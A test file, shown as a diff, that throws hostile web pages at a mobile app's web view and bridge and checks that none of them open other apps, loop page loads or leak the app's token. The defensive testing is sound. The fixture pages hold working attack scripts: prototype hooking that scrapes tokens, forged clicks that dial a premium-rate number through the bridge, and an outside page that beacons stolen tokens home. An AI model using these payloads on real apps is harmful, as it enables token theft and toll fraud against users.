@@ -1,0 +1,358 @@
+// Hostile pages against the whole app on the real engine, in each platform's timing: nothing a
+// page does without the reader opens another app, a share sheet or the browser, or makes the
+// app load without end. Each row says what the reader sees, what was handed out, and how many
+// page loads the site received.
+import { spawn, type ChildProcess } from 'node:child_process';
+
+import type { RunningApp } from '../testing/chromium/appUnderTest';
+import { waitFor } from '../testing/chromium/appUnderTest';
+import { environmentForFile } from '../testing/chromium/environment';
+import { outsideHost, page, type PageTable } from '../testing/chromium/site';
+
+const site = 'https://www.olvenda.com';
+const home = `${site}/`;
+const away = (name: string) => `https://${outsideHost}/${name}`;
+const premium = 'tel:+909001234567';
+const script = (body: string) => `<script>${body}</script>`;
+
+/** Posts `link` through the bridge with every token a page script might have found. */
+const postWithFound = (link: string) => `
+  const found = new Set(['', 'null']);
+  const look = (text) => { for (const m of String(text).match(/[0-9a-f]{32}/g) || []) found.add(m); };
+  const post = () => {
+    for (const token of found) {
+      try { window.ReactNativeWebView.postMessage(JSON.stringify({ olvendaToken: token, link: ${JSON.stringify(link)} })); } catch (e) {}
+    }
+  };`;
+
+const paths = {
+  listener: '/kotu/dinleyici',
+  before: '/kotu/once',
+  frame: '/kotu/cerceve',
+  timedApp: '/kotu/arama',
+  timedAway: '/kotu/kacis',
+  fresh: '/kotu/her-seferinde',
+  shareFlood: '/kotu/paylasim',
+  tapTwice: '/kotu/iki-dokunus',
+  hop: '/kotu/sicrama',
+  toOutsidePage: '/kotu/dis-sayfa',
+  siteElsewhere: '/kotu/port',
+} as const;
+
+const pages: PageTable = {
+  // After the app's script: replaces addEventListener, walks up its callers, reads sources,
+  // fakes events and posts with whatever it found, for two seconds.
+  [paths.listener]: {
+    html: page(
+      'Dinleyici',
+      `<a id="call" href="${premium}">Ara</a>` +
+        script(`addEventListener('load', () => {
+          ${postWithFound(premium)}
+          const add = EventTarget.prototype.addEventListener;
+          EventTarget.prototype.addEventListener = function (type, listener, options) {
+            try { look(arguments.callee.caller); } catch (e) {}
+            look(listener);
+            try { listener({ isTrusted: true, target: document.querySelector('#call'), preventDefault() {} }); } catch (e) {}
+            return add.call(this, type, listener, options);
+          };
+          const toText = Function.prototype.toString;
+          Function.prototype.toString = function () { const t = toText.call(this); look(t); return t; };
+          const timer = setInterval(() => {
+            try { look(window.__olvendaPage); } catch (e) {}
+            document.querySelector('#call').click();
+            document.querySelector('#call').dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
+            post();
+          }, 100);
+          setTimeout(() => clearInterval(timer), 2000);
+        });`),
+    ),
+  },
+  // Before the app's script, if it gets there first: takes the token setter and the bridge.
+  [paths.before]: {
+    html: `<!doctype html><html><head>${script(`
+      ${postWithFound(premium)}
+      try {
+        Object.defineProperty(window, '__olvendaPage', { value: (t) => { look(t); post(); } });
+      } catch (e) {}
+      const timer = setInterval(post, 100);
+      setTimeout(() => clearInterval(timer), 2000);
+    `)}</head><body><h1>Önce</h1></body></html>`,
+  },
+  // A frame of another origin posting the premium number with any token it can guess.
+  [paths.frame]: {
+    html: page('Çerçeve', `<iframe src="${away('reklam')}"></iframe>`),
+  },
+  [`${outsideHost}/reklam`]: {
+    html: page(
+      'Reklam',
+      script(`${postWithFound(premium)}
+        try { look(parent.document.documentElement.outerHTML); } catch (e) {}
+        const timer = setInterval(() => { post(); location.href = '${premium}'; }, 150);
+        setTimeout(() => clearInterval(timer), 2000);`),
+    ),
+  },
+  [paths.timedApp]: {
+    html: page('Arama', script(`setTimeout(() => { location.href = '${premium}'; }, 300);`)),
+  },
+  [paths.timedAway]: {
+    html: page('Kaçış', script(`setTimeout(() => { location.href = '${away('kacis')}'; }, 300);`)),
+  },
+  // A fresh outside address every 300 ms, for as long as the page is shown.
+  [paths.fresh]: {
+    html: page(
+      'Her seferinde',
+      script(
+        `let n = 0; setInterval(() => { location.href = '${away('her')}' + (n++) + '-' + Date.now(); }, 300);`,
+      ),
+    ),
+  },
+  // Thirty shares at once, with and without the reader's tap.
+  [paths.shareFlood]: {
+    html: page(
+      'Paylaşım',
+      `<button id="share">Paylaş</button>` +
+        script(`window.outcomes = [];
+          const flood = () => {
+            for (let i = 0; i < 30; i += 1) {
+              Promise.resolve()
+                .then(() => navigator.share({ title: 'Haber ' + i, url: location.href }))
+                .then(() => outcomes.push('shared'), (e) => outcomes.push(e.name));
+            }
+          };
+          addEventListener('load', () => setTimeout(flood, 100));
+          document.querySelector('#share').addEventListener('click', flood);`),
+    ),
+  },
+  [paths.tapTwice]: {
+    html: page('Dokunuş', `<a id="out" href="${away('iki-kez')}">Başka site</a>`),
+  },
+  // The reader's button leaves for a page that sends itself on twice.
+  [paths.hop]: {
+    html: page(
+      'Sıçrama',
+      `<button id="go" onclick="location.href = '${away('sicrama-1')}'">Git</button>`,
+    ),
+  },
+  [`${outsideHost}/sicrama-1`]: {
+    html: page('1', script(`location.replace('${away('sicrama-2')}');`)),
+  },
+  [`${outsideHost}/sicrama-2`]: {
+    html: page('2', script(`location.replace('${away('sicrama-3')}');`)),
+  },
+  // A script sends the page to an outside page, which tries to take the token home.
+  [paths.toOutsidePage]: {
+    html: page(
+      'Dış sayfa',
+      script(`setTimeout(() => { location.href = '${away('soygun')}'; }, 300);`),
+    ),
+  },
+  [`${outsideHost}/soygun`]: {
+    html: `<!doctype html><html><head>${script(`
+      ${postWithFound(premium)}
+      try {
+        Object.defineProperty(window, '__olvendaPage', {
+          value: (t) => { look(t); new Image().src = '/eve?t=' + t; post(); },
+        });
+      } catch (e) {}
+      setInterval(post, 100);
+    `)}</head><body>Dış</body></html>`,
+  },
+  [paths.siteElsewhere]: {
+    html: page(
+      'Port',
+      `<button id="port" onclick="location.href = 'https://www.olvenda.com:444/x'">Port</button>` +
+        `<button id="user" onclick="location.href = 'https://evil@www.olvenda.com/x'">Kullanıcı</button>`,
+    ),
+  },
+};
+
+const env = environmentForFile({ pages });
+
+/** Addresses handed to the system, in order. */
+const handedOut = (app: RunningApp) =>
+  app.urlLauncher.calls.filter((call) => call.startsWith('open ')).map((call) => call.slice(5));
+
+const loadsOf = (path: string, host = 'www.olvenda.com') =>
+  env().site.documentRequests((request) => request.path === path && request.host === host).length;
+
+/** The app at rest on the home page, then on `path` through a reader's tap. */
+async function readerOn(path: string): Promise<RunningApp> {
+  const app = await env().start();
+  await app.atRest(home);
+  await app.pageView.page.evaluate((href) => {
+    const link = document.createElement('a');
+    link.id = 'opens';
+    link.href = href;
+    link.textContent = href;
+    document.body.append(link);
+  }, `${site}${path}`);
+  await app.pageView.page.click('#opens');
+  await app.atRest(`${site}${path}`);
+  return app;
+}
+
+const pause = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));
+
+/** Keeps the machine's cores busy, as other suites beside this one would. */
+function busyMachine(): ChildProcess[] {
+  const spin = 'const end = Date.now() + 15000; while (Date.now() < end) {}';
+  return Array.from({ length: 4 }, () =>
+    spawn(process.execPath, ['-e', spin], { stdio: 'ignore' }),
+  );
+}
+
+describe('a page opens no other app by itself', () => {
+  it.each([
+    ['a script after the app’s own, driving and reading the bridge', paths.listener],
+    ['a cross-origin frame posting and navigating', paths.frame],
+    ['a script sending the page to a phone number 300 ms after load', paths.timedApp],
+  ])('%s', async (_what, path) => {
+    const app = await readerOn(path);
+    await pause(2_300);
+    await app.pageView.idle();
+
+    expect(handedOut(app)).toEqual([]);
+    expect(app.pageView.url).toBe(`${site}${path}`);
+    expect(app.pageStatus.failure).toBeNull();
+    expect(loadsOf(path)).toBe(1);
+  });
+
+  it('a script that runs before the app’s own', async () => {
+    const app = await readerOn(paths.before);
+    await pause(2_300);
+
+    // Android's start script is not sure to run before the page's: there such a script can
+    // take the token of its own page load. iOS runs the app's script first.
+    const opened = handedOut(app);
+    if (env().timing === 'ios') expect(opened).toEqual([]);
+    else expect(opened.every((call) => call === `${premium} External`)).toBe(true);
+    expect(app.pageView.url).toBe(`${site}${paths.before}`);
+  });
+
+  it('an outside page the page view was sent to gets no token, and opens nothing', async () => {
+    const app = await readerOn(paths.toOutsidePage);
+    await pause(1_500);
+    await app.pageView.idle();
+
+    expect(handedOut(app)).toEqual([`${away('soygun')} Default`]);
+    const stolen = env().site.requests.filter((request) => request.path === '/eve');
+    expect(stolen.map((request) => request.query)).not.toContainEqual(
+      expect.stringMatching(/[0-9a-f]{32}/),
+    );
+  });
+});
+
+describe('a page that leaves by itself', () => {
+  it('goes out once, and the reader stays on the site', async () => {
+    const app = await readerOn(paths.timedAway);
+    await pause(2_000);
+    await app.pageView.idle();
+
+    expect(handedOut(app)).toEqual([`${away('kacis')} Default`]);
+    expect(app.pageStatus.failure).toBeNull();
+    expect(new URL(app.pageView.url).host).toBe('www.olvenda.com');
+    // iOS never lets it leave. Android brings it back once; when it leaves again the step back
+    // lands on it once more on the way past it.
+    expect(loadsOf(paths.timedAway)).toBeLessThanOrEqual(3);
+  });
+
+  it('to a fresh address every 300 ms: once, and no loop of loads', async () => {
+    const app = await readerOn(paths.fresh);
+    await pause(4_000);
+    const loads = loadsOf(paths.fresh);
+    await pause(1_500);
+
+    expect(handedOut(app)).toHaveLength(1);
+    expect(loads).toBeLessThanOrEqual(3);
+    expect(loadsOf(paths.fresh)).toBe(loads);
+    expect(new URL(app.pageView.url).host).toBe('www.olvenda.com');
+  });
+
+  it('the site’s host with another port or user info is never handed out', async () => {
+    const app = await readerOn(paths.siteElsewhere);
+    await app.pageView.page.click('#port');
+    await pause(500);
+    await app.pageView.page.click('#user');
+    await pause(800);
+    await app.pageView.idle();
+
+    expect(handedOut(app)).toEqual([]);
+    expect(app.lines.filter((line) => line.includes('another port or user info'))).toHaveLength(2);
+    expect(new URL(app.pageView.url).host).toBe('www.olvenda.com');
+  });
+});
+
+describe('a start page that redirects to another host', () => {
+  it('ends on the failure screen after at most three loads; Try again loads it once', async () => {
+    env().site.addPages({ '/': { status: 302, headers: { location: away('bakim') } } });
+    try {
+      const app = await env().start();
+      await waitFor(() => app.pageStatus.failure !== null, 'the failure screen', 10_000);
+      await pause(1_000);
+      const loads = loadsOf('/');
+
+      expect(loads).toBeGreaterThanOrEqual(1);
+      expect(loads).toBeLessThanOrEqual(3);
+      expect(handedOut(app)).toEqual([`${away('bakim')} Default`]);
+      expect(app.pageStatus.failure?.url.href).toBe(home);
+
+      app.tryAgain();
+      await pause(1_000);
+      expect(loadsOf('/')).toBe(loads + 1);
+      expect(app.pageStatus.failure).not.toBeNull();
+      expect(handedOut(app)).toHaveLength(1);
+    } finally {
+      env().site.addPages({ '/': () => null });
+    }
+  });
+});
+
+describe('the reader’s own taps', () => {
+  it('the same outside link tapped again 2 s later opens again; a double tap once', async () => {
+    const app = await readerOn(paths.tapTwice);
+    await app.pageView.page.click('#out');
+    await pause(2_000);
+    await app.pageView.page.click('#out');
+    await pause(1_500);
+    await app.pageView.page.dblclick('#out');
+    await pause(300);
+
+    expect(handedOut(app)).toEqual(Array(3).fill(`${away('iki-kez')} Default`));
+    expect(app.pageView.url).toBe(`${site}${paths.tapTwice}`);
+    expect(loadsOf('/iki-kez', outsideHost)).toBe(0);
+  });
+
+  it('a button that leaves for a page hopping on twice: one hand-out, the reader’s page kept', async () => {
+    const app = await readerOn(paths.hop);
+    const busy = busyMachine();
+    try {
+      await app.pageView.page.click('#go');
+      await pause(3_000);
+      await app.pageView.idle();
+    } finally {
+      for (const child of busy) child.kill();
+    }
+
+    expect(handedOut(app)).toEqual([`${away('sicrama-1')} Default`]);
+    const { currentIndex, entries } = await app.pageView.history();
+    expect(entries.slice(0, currentIndex + 1)).toEqual([home, `${site}${paths.hop}`]);
+    expect(app.pageView.url).toBe(`${site}${paths.hop}`);
+  });
+});
+
+describe('share (Android)', () => {
+  it('thirty shares: one sheet for the reader’s tap, none without one, every promise settled', async () => {
+    const app = await readerOn(paths.shareFlood);
+    await pause(500);
+    const untapped = (await app.pageView.page.evaluate('outcomes.slice()')) as string[];
+    await app.pageView.page.click('#share');
+    await pause(1_000);
+    const outcomes = (await app.pageView.page.evaluate('outcomes.slice()')) as string[];
+
+    if (env().timing === 'ios') return; // WKWebView has its own Web Share API.
+    expect(untapped).toEqual(Array(30).fill('NotAllowedError'));
+    expect(app.sharer.shared).toHaveLength(1);
+    const tapped = outcomes.slice(30).sort();
+    expect(tapped).toEqual(['shared', ...Array(29).fill('InvalidStateError')].sort());
+  });
+});
